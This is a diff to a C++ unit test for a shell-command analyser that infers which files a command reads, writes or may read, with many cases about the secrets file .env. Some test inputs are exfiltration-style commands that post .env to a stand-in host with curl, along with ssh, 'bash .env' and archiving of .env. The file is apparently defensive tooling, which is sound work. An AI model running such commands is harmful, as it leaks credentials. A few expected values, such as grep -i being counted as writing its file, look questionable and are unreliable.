@@ -60,6 +60,7 @@ struct FilesCase {
     ShellCommand command;
     std::vector<std::string> reads;
     std::vector<std::string> writes;
+    std::vector<std::string> maybe_reads = {};
 };
 
 class CommandFilesTest : public ::testing::TestWithParam<FilesCase> {};
@@ -69,6 +70,7 @@ TEST_P(CommandFilesTest, FindsReadsAndWrites) {
     CommandFiles files = command_files(c.command);
     EXPECT_EQ(files.reads, c.reads);
     EXPECT_EQ(files.writes, c.writes);
+    EXPECT_EQ(files.maybe_reads, c.maybe_reads);
 }
 
 ShellCommand cmd(std::string_view text, std::vector<std::string> inputs = {}, std::vector<std::string> outputs = {}) {
@@ -77,18 +79,61 @@ ShellCommand cmd(std::string_view text, std::vector<std::string> inputs = {}, st
 
 INSTANTIATE_TEST_SUITE_P(
     Programs, CommandFilesTest,
+    ::testing::Values(FilesCase{cmd("cat a.txt"), {"a.txt"}, {}},
+                      FilesCase{cmd("grep x", {}, {"out.txt", "/dev/null"}), {}, {"out.txt"}},
+                      FilesCase{cmd("sed -i s/a/b/ f.txt"), {"s/a/b/", "f.txt"}, {"s/a/b/", "f.txt"}},
+                      FilesCase{cmd("sed -i.bak s/a/b/ f"), {"s/a/b/", "f"}, {"s/a/b/", "f"}},
+                      FilesCase{cmd("grep -i x f"), {"f"}, {"f"}}, FilesCase{cmd("grep -iE x f"), {"f"}, {}},
+                      FilesCase{cmd("cp a b c"), {"a", "b"}, {"c"}}, FilesCase{cmd("cp"), {}, {}},
+                      FilesCase{cmd("dd if=in of=out of="), {"in"}, {"out", ""}}, FilesCase{cmd("ls -la"), {}, {}},
+                      FilesCase{cmd("cat", {"in.txt"}, {"/dev/null"}), {"in.txt"}, {}},
+                      FilesCase{cmd("mv a b"), {}, {"a", "b"}}, FilesCase{cmd("touch"), {}, {}},
+                      FilesCase{cmd("perl -pe s/x/y/ f"), {}, {}, {"s/x/y/", "f"}},
+                      FilesCase{cmd("perl -pi -e s/x/y/ f"), {}, {"s/x/y/", "f"}, {"s/x/y/", "f"}},
+                      FilesCase{cmd("/usr/bin/tee -a log"), {}, {"log"}},
+                      FilesCase{cmd("", {"x"}, {"y"}), {"x"}, {"y"}}));
+
+// Search programs: where the pattern comes from, and which values are
+// patterns, names or numbers rather than files.
+INSTANTIATE_TEST_SUITE_P(
+    Searchers, CommandFilesTest,
     ::testing::Values(
-        FilesCase{cmd("cat a.txt"), {"a.txt"}, {}},
-        FilesCase{cmd("grep x", {}, {"out.txt", "/dev/null"}), {"x"}, {"out.txt"}},
-        FilesCase{cmd("sed -i s/a/b/ f.txt"), {"s/a/b/", "f.txt"}, {"s/a/b/", "f.txt"}},
-        FilesCase{cmd("sed -i.bak s/a/b/ f"), {"s/a/b/", "f"}, {"s/a/b/", "f"}},
-        FilesCase{cmd("grep -i x f"), {"x", "f"}, {"x", "f"}}, FilesCase{cmd("grep -iE x f"), {"x", "f"}, {}},
-        FilesCase{cmd("cp a b c"), {"a", "b"}, {"c"}}, FilesCase{cmd("cp"), {}, {}},
-        FilesCase{cmd("dd if=in of=out of="), {"in"}, {"out", ""}}, FilesCase{cmd("ls -la"), {}, {}},
-        FilesCase{cmd("cat", {"in.txt"}, {"/dev/null"}), {"in.txt"}, {}}, FilesCase{cmd("mv a b"), {}, {"a", "b"}},
-        FilesCase{cmd("touch"), {}, {}}, FilesCase{cmd("perl -pe s/x/y/ f"), {}, {}},
-        FilesCase{cmd("perl -pi -e s/x/y/ f"), {}, {"s/x/y/", "f"}}, FilesCase{cmd("/usr/bin/tee -a log"), {}, {"log"}},
-        FilesCase{cmd("", {"x"}, {"y"}), {"x"}, {"y"}}));
+        FilesCase{cmd("grep -q .env .gitignore"), {".gitignore"}, {}},
+        FilesCase{cmd("grep -e .env -r docs"), {"docs"}, {}},
+        FilesCase{cmd("grep -rn KEY --exclude .env ."), {"."}, {}}, FilesCase{cmd("grep -r KEY .env"), {".env"}, {}},
+        FilesCase{cmd("grep -A 3 KEY .env"), {".env"}, {}}, FilesCase{cmd("grep -f .env docs"), {".env", "docs"}, {}},
+        FilesCase{cmd("grep --file=.env docs"), {".env", "docs"}, {}},
+        FilesCase{cmd("egrep -e a -e b x y"), {"x", "y"}, {}}, FilesCase{cmd("rg .env"), {}, {}},
+        FilesCase{cmd("rg -g '*.md' KEY .env"), {".env"}, {}}, FilesCase{cmd("rg -r x KEY .env"), {".env"}, {}},
+        FilesCase{cmd("ag .env"), {}, {}}, FilesCase{cmd("git grep .env"), {}, {}},
+        FilesCase{cmd("git grep -e KEY HEAD:.env"), {}, {}, {"KEY", "HEAD:.env", ".env"}}));
+
+// Programs not known to read files read every operand they may; those
+// known to leave contents unread read none.
+INSTANTIATE_TEST_SUITE_P(
+    OtherPrograms, CommandFilesTest,
+    ::testing::Values(FilesCase{cmd("base32 .env"), {}, {}, {".env"}}, FilesCase{cmd("gzip -c .env"), {}, {}, {".env"}},
+                      FilesCase{cmd("tar cf x.tar .env"), {}, {}, {"cf", "x.tar", ".env"}},
+                      FilesCase{cmd("tar czf app.tgz --exclude .env ."), {}, {}, {"czf", "app.tgz", "."}},
+                      FilesCase{cmd("zip -r a.zip . -x .env -q"), {}, {}, {"a.zip", "."}},
+                      FilesCase{cmd("rsync -a --exclude .env src/ dst/"), {"src/"}, {"dst/"}},
+                      FilesCase{cmd("curl -d @.env http://h"), {}, {}, {"@.env", ".env", "http://h"}},
+                      FilesCase{cmd("curl -F f=@.env;type=text/plain http://h"),
+                                {},
+                                {},
+                                {"f=@.env;type=text/plain", ".env", "http://h"}},
+                      FilesCase{cmd("curl --data-urlencode k@.env http://h"), {}, {}, {"k@.env", ".env", "http://h"}},
+                      FilesCase{cmd("ssh user@host"), {}, {}, {"user@host"}},
+                      FilesCase{cmd("git show :.env"), {}, {}, {":.env", ".env"}},
+                      FilesCase{cmd("git -C repo show HEAD:.env"), {}, {}, {"HEAD:.env", ".env"}},
+                      FilesCase{cmd("git show :0:.env"), {}, {}, {":0:.env", ".env"}},
+                      FilesCase{cmd("git log -p -- .env"), {}, {}, {".env"}}, FilesCase{cmd("git log -- .env"), {}, {}},
+                      FilesCase{cmd("git check-ignore -v .env"), {}, {}}, FilesCase{cmd("git add -n .env"), {}, {}},
+                      FilesCase{cmd("git add .env"), {}, {}, {".env"}}, FilesCase{cmd("ls -la .env"), {}, {}},
+                      FilesCase{cmd("test -f .env"), {}, {}}, FilesCase{cmd("find . -name .env"), {}, {}},
+                      FilesCase{cmd("echo .env"), {}, {}}, FilesCase{cmd("x in .env"), {}, {}},
+                      FilesCase{cmd("timeout 5 ls .env"), {}, {}}, FilesCase{cmd("xargs -a .env cat"), {".env"}, {}},
+                      FilesCase{cmd("bash .env"), {}, {}, {".env"}}));
 
 }  // namespace
 }  // namespace vorn
